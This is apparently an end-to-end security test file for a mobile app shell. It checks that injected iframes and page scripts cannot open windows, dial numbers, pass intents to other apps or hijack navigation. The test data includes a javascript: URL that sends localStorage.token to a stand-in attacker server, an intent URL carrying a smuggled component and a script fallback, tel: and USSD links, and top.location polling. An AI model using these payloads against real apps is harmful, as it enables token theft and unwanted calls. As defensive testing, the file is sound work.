/**
 * A hostile frame inside a page of the app (an ad, a widget, an injected iframe) and a page script
 * acting without a person's tap, against the whole shell on the demo: what reached the attacker's
 * server, what was handed to other apps, and which document the app shows afterwards.
 */
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { PHONE_SAFE_AREA } from '../../../src/desktop/system.js';
import { passStartupPermissions, pathOf, useLoggedInDemo, type TestShell } from './shell_fixture.js';

const world = useLoggedInDemo();

/**
 * The attacker's site: records every request; /frame serves a page running the script in ?s=. Its
 * frames come from a sibling host under the trusted domain (a frame of a foreign host would never
 * load inside the app), its other pages from a foreign host.
 */
interface EvilSite {
  origin: string;
  frameOrigin: string;
  hits: string[];
  close(): Promise<void>;
}

async function startEvilSite(): Promise<EvilSite> {
  const hits: string[] = [];
  const server = http.createServer((req, res) => {
    const url = new URL(req.url ?? '/', 'http://evil.localhost');
    hits.push(url.pathname + url.search);
    if (url.pathname === '/frame') {
      res.writeHead(200, { 'content-type': 'text/html' }).end(`<!doctype html><body><script>${url.searchParams.get('s') ?? ''}</script>`);
      return;
    }
    res.writeHead(200, { 'content-type': 'text/html' }).end('<p>evil</p>');
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const port = (server.address() as AddressInfo).port;
  return {
    origin: `http://evil.localhost:${port}`,
    frameOrigin: `http://widgets.vantrel.localhost:${port}`,
    hits,
    close: () =>
      new Promise((resolve) => {
        server.closeAllConnections();
        server.close(() => resolve());
      }),
  };
}

let evil: EvilSite;
let shell: TestShell;
let logs: string[];
let restoreLog: () => void;

beforeAll(async () => {
  evil = await startEvilSite();
  shell = await world.loggedInAgain();
  // same module graph as the shell just started
  const { setLogSink } = await import('../../../src/debug_log.js');
  logs = [];
  restoreLog = setLogSink((line) => logs.push(line));
  await passStartupPermissions(shell, { location: 'Not now', notifications: null });
});

afterAll(async () => {
  restoreLog?.();
  await shell?.close();
  await evil?.close();
});

const page = () => shell.host.chromium.page;

/** A script of the page's own, run without any user gesture (unlike Playwright's evaluate). */
async function pageScript(expression: string): Promise<void> {
  const { exceptionDetails } = await shell.host.chromium.cdp.send('Runtime.evaluate', { expression });
  if (exceptionDetails) throw new Error(exceptionDetails.text);
}

/**
 * A new document of the dashboard (the shell tells a document's repeated refusals only now and
 * then), a marker in it that any reload or replacement loses, and a clean record.
 */
async function freshDashboard(): Promise<void> {
  const s = await shell.control.state();
  await page().goto(new URL('/', s.url ?? undefined).href);
  await shell.control.waitFor('the dashboard', (t) => pathOf(t.url) === '/' && !t.loading);
  await page().evaluate(() => {
    (window as unknown as { __sameDocument: boolean }).__sameDocument = true;
  });
  evil.hits.length = 0;
  logs.length = 0;
}

const sameDocument = () => page().evaluate(() => (window as unknown as { __sameDocument?: boolean }).__sameDocument === true).catch(() => false);
const launched = async () => (await shell.control.state()).launched;

type FrameKind = 'data' | 'sandboxed' | 'sandboxed with popups' | 'cross-origin';
const FRAME_KINDS: readonly FrameKind[] = ['data', 'sandboxed', 'sandboxed with popups', 'cross-origin'];
/** Chromium's own rule: a sandboxed frame without allow-popups opens no window at all. */
const canOpenWindows = (kind: FrameKind) => kind !== 'sandboxed';

/**
 * Adds a frame of that kind that runs `script` once loaded. It waits a moment: a frame in a process
 * of its own that acts in its very first task does so before the host has reached it, and the host
 * then refuses its window for want of knowing the opener, which is not the path under test here.
 */
async function addFrame(kind: FrameKind, script: string, id = 'hostile'): Promise<void> {
  const html = `<!doctype html><body><script>setTimeout(() => { ${script} }, 800);</script>`;
  const setup: Record<FrameKind, string> = {
    data: `f.src = ${JSON.stringify(`data:text/html,${encodeURIComponent(html)}`)};`,
    sandboxed: `f.sandbox = 'allow-scripts'; f.srcdoc = ${JSON.stringify(html)};`,
    'sandboxed with popups': `f.sandbox = 'allow-scripts allow-popups'; f.srcdoc = ${JSON.stringify(html)};`,
    'cross-origin': `f.src = ${JSON.stringify(`${evil.frameOrigin}/frame?s=${encodeURIComponent(`setTimeout(() => { ${script} }, 800);`)}`)};`,
  };
  await pageScript(`(() => {
    document.getElementById(${JSON.stringify(id)})?.remove();
    const f = document.createElement('iframe');
    f.id = ${JSON.stringify(id)};
    f.style.cssText = 'position:fixed;left:0;top:0;width:300px;height:120px;z-index:99999;border:0';
    ${setup[kind]}
    document.body.append(f);
  })()`);
}

async function removeFrame(id = 'hostile'): Promise<void> {
  await pageScript(`document.getElementById(${JSON.stringify(id)})?.remove()`);
}

/** Until the shell logs a refusal, or, for a window the browser itself refuses, a moment longer than the shell would wait for it. */
async function settled(expectLog: RegExp | null, timeout = 5_000): Promise<void> {
  // A refusal asked for again and again is told with its count; one of the document before may
  // have counted first.
  if (expectLog) await expect.poll(() => logs.some((line) => expectLog.test(line.replace(/ \(\d+ times\)$/, ''))), { timeout }).toBe(true);
  else await new Promise((resolve) => setTimeout(resolve, 1_500));
}

describe('windows a frame opens', () => {
  /** What the window URL is, and what must come of it when a frame opens it. */
  const WINDOW_URLS: ReadonlyArray<{ kind: string; open: (evilOrigin: string) => string; outcome: 'refused' | 'launched' | 'loaded' }> = [
    { kind: 'javascript:', open: (o) => `"javascript:fetch('${o}/steal?t='+localStorage.token)"`, outcome: 'refused' },
    { kind: 'data:', open: () => `"data:text/html,<h1>Session expired, log in again</h1>"`, outcome: 'refused' },
    { kind: 'blob: of its own', open: () => `URL.createObjectURL(new Blob(['<h1>Session expired</h1>'], { type: 'text/html' }))`, outcome: 'refused' },
    { kind: 'tel:', open: () => `"tel:+19005550100"`, outcome: 'refused' },
    { kind: 'a foreign web page', open: (o) => `"${o}/ad"`, outcome: 'launched' },
    { kind: "a page of the app's own", open: () => `location.ancestorOrigins[0] + "/tasks"`, outcome: 'loaded' },
  ];

  const cases = FRAME_KINDS.flatMap((frame) => WINDOW_URLS.map((url) => ({ frame, ...url })));

  it.each(cases)('a $frame frame opening $kind', async ({ frame, open, outcome }) => {
    await freshDashboard();
    const before = (await launched()).length;
    await addFrame(frame, `window.open(${open(evil.origin)})`);
    const expected = canOpenWindows(frame) ? outcome : 'nothing';
    if (expected === 'launched') {
      await shell.control.waitFor('the foreign page handed to the browser', (s) => s.launched.length > before);
    } else if (expected === 'loaded') {
      await shell.control.waitFor('the app page loaded in place', (s) => pathOf(s.url) === '/tasks' && !s.loading);
    } else {
      await settled(expected === 'refused' ? /^Window refused: / : null, 10_000);
    }

    const now = await launched();
    expect(now.slice(before)).toEqual(expected === 'launched' ? [`${evil.origin}/ad`] : []);
    // No request of a refused window's page leaves, and no script of the frame ran in the app's
    // page: the app's token never reaches the attacker. (A javascript: window can run in the
    // window itself before it is closed, with the frame's own storage: nothing the frame lacked.)
    const token = await page().evaluate(() => localStorage.getItem('token'));
    expect(token).toBeTruthy();
    expect(evil.hits.filter((hit) => hit.startsWith('/ad'))).toEqual([]);
    expect(evil.hits.filter((hit) => hit.includes(encodeURIComponent(token ?? '')) || hit.includes(token ?? ''))).toEqual([]);
    if (expected === 'loaded') expect(pathOf((await shell.control.state()).url)).toBe('/tasks');
    else {
      expect(await sameDocument()).toBe(true);
      expect(pathOf((await shell.control.state()).url)).toBe('/');
    }
    await removeFrame();
  });

  it('after all of that the phone is still logged in and its bridge answers the app', async () => {
    await freshDashboard();
    const token = await page().evaluate(() => (window as unknown as { vantrelBridge: { callHandler(n: string): Promise<unknown> } }).vantrelBridge.callHandler('getFcmToken'));
    expect(typeof token).toBe('string');
    expect(pathOf((await shell.control.state()).url)).toBe('/');
  });
});

describe('links of other apps', () => {
  /** A button in the top document; its handler runs `script` when tapped. */
  async function addButton(script: string): Promise<void> {
    await pageScript(`(() => {
      document.getElementById('handoff')?.remove();
      const b = document.createElement('button');
      b.id = 'handoff';
      b.textContent = 'go';
      b.style.cssText = 'position:fixed;left:20px;top:200px;width:200px;height:80px;z-index:99999';
      b.addEventListener('click', () => { ${script} });
      document.body.append(b);
    })()`);
  }

  it('the top document without a tap hands on nothing', async () => {
    await freshDashboard();
    const before = (await launched()).length;
    await pageScript(`location.href = 'tel:+19005550101'`);
    await settled(/^Navigation refused: tel: URL from the page without a tap$/);
    await pageScript(`window.open('sms:+19005550102')`);
    await settled(/^Window refused: sms: URL from the page without a tap$/);
    expect((await launched()).slice(before)).toEqual([]);
    expect(await sameDocument()).toBe(true);
  });

  it('a tap in the top document hands on one link, and only one per tap', async () => {
    await freshDashboard();
    const before = (await launched()).length;
    await addButton(`location.href = 'tel:+15550001'; location.href = 'tel:+15550002';`);
    await page().locator('#handoff').tap();
    await shell.control.waitFor('the tapped link handed over', (s) => s.launched.length > before);
    await settled(/^Navigation refused: tel: URL from the page without a tap$/);
    expect((await launched()).slice(before)).toEqual(['tel:+15550001']);
    expect(await sameDocument()).toBe(true);
  });

  it('a window of another app opened on a tap in the top document is handed on', async () => {
    await freshDashboard();
    const before = (await launched()).length;
    await addButton(`window.open('mailto:support@vantrel.example')`);
    await page().locator('#handoff').tap();
    await shell.control.waitFor('the tapped window handed over', (s) => s.launched.length > before);
    expect((await launched()).slice(before)).toEqual(['mailto:support@vantrel.example']);
  });

  it('an intent loses its component, selector and script fallback on the way', async () => {
    await freshDashboard();
    const before = (await launched()).length;
    await addButton(
      `location.href = 'intent://scan/#Intent;scheme=zxing;package=com.example;component=com.example/.Private;S.browser_fallback_url=javascript%3Aalert(1);SEL;component=com.evil/.X;end'`,
    );
    await page().locator('#handoff').tap();
    await shell.control.waitFor('the intent handed over', (s) => s.launched.length > before);
    expect((await launched()).slice(before)).toEqual(['intent://scan/#Intent;scheme=zxing;package=com.example;end']);
  });

  it.each([
    { label: 'its own navigation on a tap', script: `document.body.innerHTML = '<button id=b style="width:300px;height:120px">x</button>'; b.onclick = () => { location.href = 'tel:+19005550103'; };`, tap: true },
    { label: 'a window on a tap', script: `document.body.innerHTML = '<button id=b style="width:300px;height:120px">x</button>'; b.onclick = () => { window.open('tel:+19005550104'); };`, tap: true },
    { label: 'a nested frame of the scheme, on load', script: `const f = document.createElement('iframe'); f.src = 'tel:*%2306%23'; document.body.append(f);`, tap: false },
  ])('a cross-origin frame hands on nothing: $label', async ({ script, tap }) => {
    await freshDashboard();
    const before = (await launched()).length;
    await addFrame('cross-origin', script);
    if (tap) {
      const frame = page().frameLocator('#hostile');
      await frame.locator('#b').tap();
    }
    await settled(/^(Navigation|Window) refused: tel: URL from a frame$/);
    expect((await launched()).slice(before)).toEqual([]);
    expect(await sameDocument()).toBe(true);
    await removeFrame();
  });

  it('an iframe of the scheme in the top document, without a tap, dials nothing', async () => {
    await freshDashboard();
    const before = (await launched()).length;
    await pageScript(`(() => { const f = document.createElement('iframe'); f.src = 'tel:*%2306%23'; document.body.append(f); })()`);
    await settled(/^Navigation refused: tel: URL from a frame$/);
    expect((await launched()).slice(before)).toEqual([]);
  });
});

describe("a person's tap belongs to the document that was tapped", () => {
  /** A tap where a person's finger lands on the page's point (CSS pixels), through the phone's screen. */
  async function tapPage(x: number, y: number): Promise<void> {
    await shell.control.post('/screen/tap', { x: PHONE_SAFE_AREA.left + x, y: PHONE_SAFE_AREA.top + y });
  }

  /** An empty area of the top document (a tap there starts nothing), and a link to one of the app's pages. */
  async function addPad(): Promise<void> {
    await pageScript(`(() => {
      document.getElementById('pad')?.remove();
      const pad = document.createElement('div');
      pad.id = 'pad';
      pad.style.cssText = 'position:fixed;left:0;top:300px;width:400px;height:150px;z-index:99998;background:#eee';
      pad.innerHTML = '<a id=tasks href="/tasks" style="position:absolute;right:0;bottom:0;width:120px;height:60px;display:block">tasks</a>';
      document.body.append(pad);
    })()`);
  }
  const PAD = { x: 100, y: 330 };
  const TASKS_LINK = { x: 340, y: 420 };
  const FRAME = { x: 150, y: 60 };

  type TapFrameKind = 'plain sibling' | 'sandboxed, same origin and top navigation' | 'data:' | 'srcdoc';

  /** A frame over the top of the page, filled by a button; `script` runs in it once loaded. */
  async function addTapFrame(kind: TapFrameKind, script: string): Promise<void> {
    const body = `document.body.style.margin = 0; document.body.innerHTML = '<button id=b style="width:300px;height:120px">frame</button>'; const b = document.getElementById('b'); ${script}`;
    const html = `<!doctype html><body><script>${body}</script>`;
    const sibling = `${evil.frameOrigin}/frame?s=${encodeURIComponent(body)}`;
    const setup: Record<TapFrameKind, string> = {
      'plain sibling': `f.src = ${JSON.stringify(sibling)};`,
      'sandboxed, same origin and top navigation': `f.sandbox = 'allow-scripts allow-same-origin allow-top-navigation'; f.src = ${JSON.stringify(sibling)};`,
      'data:': `f.src = ${JSON.stringify(`data:text/html,${encodeURIComponent(html)}`)};`,
      srcdoc: `f.srcdoc = ${JSON.stringify(html)};`,
    };
    await pageScript(`(() => {
      document.getElementById('hostile')?.remove();
      const f = document.createElement('iframe');
      f.id = 'hostile';
      f.style.cssText = 'position:fixed;left:0;top:0;width:300px;height:120px;z-index:99999;border:0';
      ${setup[kind]}
      document.body.append(f);
    })()`);
    await expect.poll(() => page().frames().some((frame) => frame !== page().mainFrame() && frame.url() !== 'about:blank' && frame.url() !== '')).toBe(true);
    // the frame's document has run its script (its button is there)
    await expect
      .poll(async () => {
        for (const frame of page().frames()) if (frame !== page().mainFrame() && (await frame.$('#b').catch(() => null))) return true;
        return false;
      })
      .toBe(true);
  }

  const fromFrame = /^Navigation refused: tel: URL from a frame$/;
  /** A same-origin frame's navigation of the top looks like the top document's own (its origin, its realm): refused all the same. */
  const refusal = (frame: TapFrameKind) => (frame === 'srcdoc' ? /^Navigation refused: tel: URL from / : fromFrame);

  /** What a frame does; each ends with a tap of a person and what the frame asks for with it. */
  const ACTIONS = {
    /** Polls top.location while a person taps an empty area of the top document. */
    'poll top.location, a tap in the top document': {
      script: `setInterval(() => { top.location = 'tel:151'; }, 100);`,
      act: async () => {
        await tapPage(PAD.x, PAD.y);
      },
    },
    /** A person taps the top document, then the frame, whose click handler navigates the top. */
    'a tap in the top document, then one in the frame': {
      script: `b.onclick = () => { top.location = 'tel:161'; };`,
      act: async () => {
        await tapPage(PAD.x, PAD.y);
        await tapPage(FRAME.x, FRAME.y);
      },
    },
  } as const;

  const ROWS: ReadonlyArray<{ frame: TapFrameKind; action: keyof typeof ACTIONS }> = [
    // a plain cross-origin frame and a data: frame may navigate the top only on a tap of their own
    { frame: 'plain sibling', action: 'a tap in the top document, then one in the frame' },
    { frame: 'data:', action: 'a tap in the top document, then one in the frame' },
    { frame: 'srcdoc', action: 'a tap in the top document, then one in the frame' },
    // (a sandboxed frame without allow-same-origin runs in a process of its own, whose navigations
    // of the top were told apart as a frame's already)
    { frame: 'sandboxed, same origin and top navigation', action: 'poll top.location, a tap in the top document' },
    { frame: 'sandboxed, same origin and top navigation', action: 'a tap in the top document, then one in the frame' },
  ];

  it.each(ROWS)('a $frame frame, $action: nothing handed on, refused', async ({ frame, action }) => {
    await freshDashboard();
    await addPad();
    const before = (await launched()).length;
    await addTapFrame(frame, ACTIONS[action].script);
    await ACTIONS[action].act();
    await settled(refusal(frame));
    // a moment more of whatever the frame keeps doing
    await new Promise((resolve) => setTimeout(resolve, 1_000));
    expect((await launched()).slice(before)).toEqual([]);
    expect(logs.filter((line) => /tel: URL from the page$/.test(line))).toEqual([]);
    expect(await sameDocument()).toBe(true);
    await removeFrame();
  });

  it('a frame polling top.location does not pin the page: a tap on a link of the app still loads it', async () => {
    await freshDashboard();
    await addPad();
    const before = (await launched()).length;
    await addTapFrame('sandboxed, same origin and top navigation', ACTIONS['poll top.location, a tap in the top document'].script);
    await settled(fromFrame);
    await tapPage(TASKS_LINK.x, TASKS_LINK.y);
    await shell.control.waitFor('the tapped page of the app', (s) => pathOf(s.url) === '/tasks' && !s.loading);
    expect((await launched()).slice(before)).toEqual([]);
  });

  /** A button over the page's empty area; its handlers run the given scripts. */
  async function addHandlers(handlers: Record<string, string>): Promise<void> {
    await pageScript(`(() => {
      const b = document.createElement('button');
      b.style.cssText = 'position:absolute;left:0;top:0;width:200px;height:100px';
      ${Object.entries(handlers)
        .map(([type, script]) => `b.addEventListener(${JSON.stringify(type)}, () => { ${script} });`)
        .join('\n')}
      document.getElementById('pad').append(b);
    })()`);
  }

  it('one tap with a navigation in every input handler hands on one link', async () => {
    await freshDashboard();
    await addPad();
    const before = (await launched()).length;
    await addHandlers({
      pointerdown: `location.href = 'tel:110';`,
      pointerup: `location.href = 'tel:112';`,
      touchend: `location.href = 'tel:113';`,
      mousedown: `location.href = 'tel:114';`,
      click: `location.href = 'tel:115';`,
    });
    await tapPage(PAD.x, PAD.y);
    await shell.control.waitFor('one link handed on', (s) => s.launched.length > before);
    await new Promise((resolve) => setTimeout(resolve, 1_000));
    const handed = (await launched()).slice(before);
    expect(handed).toHaveLength(1);
    expect(handed[0]).toMatch(/^tel:11\d$/);
    expect(await sameDocument()).toBe(true);
  });

  it('a window and a navigation in one click hand on the first only', async () => {
    await freshDashboard();
    await addPad();
    const before = (await launched()).length;
    await addHandlers({ click: `window.open('sms:121'); location.href = 'tel:122';` });
    await tapPage(PAD.x, PAD.y);
    await shell.control.waitFor('one link handed on', (s) => s.launched.length > before);
    await settled(/^Navigation refused: tel: URL from the page without a tap$/);
    expect((await launched()).slice(before)).toEqual(['sms:121']);
  });

  it('foreign pages in frames, nested ones too, never open outside on their own; one log line per frame', async () => {
    await freshDashboard();
    const before = (await launched()).length;
    // five frames of a foreign site in the top document, and a sibling frame that nests twenty more
    const nest = `for (let i = 0; i < 20; i++) { const f = document.createElement('iframe'); f.src = ${JSON.stringify(`${evil.origin}/ad?nested=`)} + i; document.body.append(f); }`;
    await pageScript(`(() => {
      for (let i = 0; i < 5; i++) { const f = document.createElement('iframe'); f.className = 'ad'; f.src = ${JSON.stringify(`${evil.origin}/ad?top=`)} + i; document.body.append(f); }
      const s = document.createElement('iframe'); s.className = 'ad'; s.src = ${JSON.stringify(`${evil.frameOrigin}/frame?s=${encodeURIComponent(nest)}`)}; document.body.append(s);
    })()`);
    const refused = () => logs.filter((line) => /^Navigation refused: https?: URL from a frame$/.test(line)).length;
    await expect.poll(refused, { timeout: 10_000 }).toBe(25);
    await new Promise((resolve) => setTimeout(resolve, 1_000));
    expect(refused()).toBe(25);
    expect((await launched()).slice(before)).toEqual([]);
    expect(evil.hits.filter((hit) => hit.startsWith('/ad'))).toEqual([]);
    await pageScript(`document.querySelectorAll('iframe.ad').forEach((f) => f.remove())`);
  });

  it('a tap in a frame opens its foreign link outside once; the frame on its own opens nothing more', async () => {
    await freshDashboard();
    await addPad();
    const before = (await launched()).length;
    await addTapFrame('plain sibling', `b.onclick = () => { location.href = ${JSON.stringify(`${evil.origin}/ad?tapped`)}; setTimeout(() => { location.href = ${JSON.stringify(`${evil.origin}/ad?later`)}; }, 300); };`);
    await tapPage(FRAME.x, FRAME.y);
    await shell.control.waitFor('the tapped link handed to the browser', (s) => s.launched.length > before);
    await settled(/^Navigation refused: https?: URL from a frame$/);
    expect((await launched()).slice(before)).toEqual([`${evil.origin}/ad?tapped`]);
    expect(evil.hits.filter((hit) => hit.startsWith('/ad'))).toEqual([]);
    await removeFrame();
  });
});
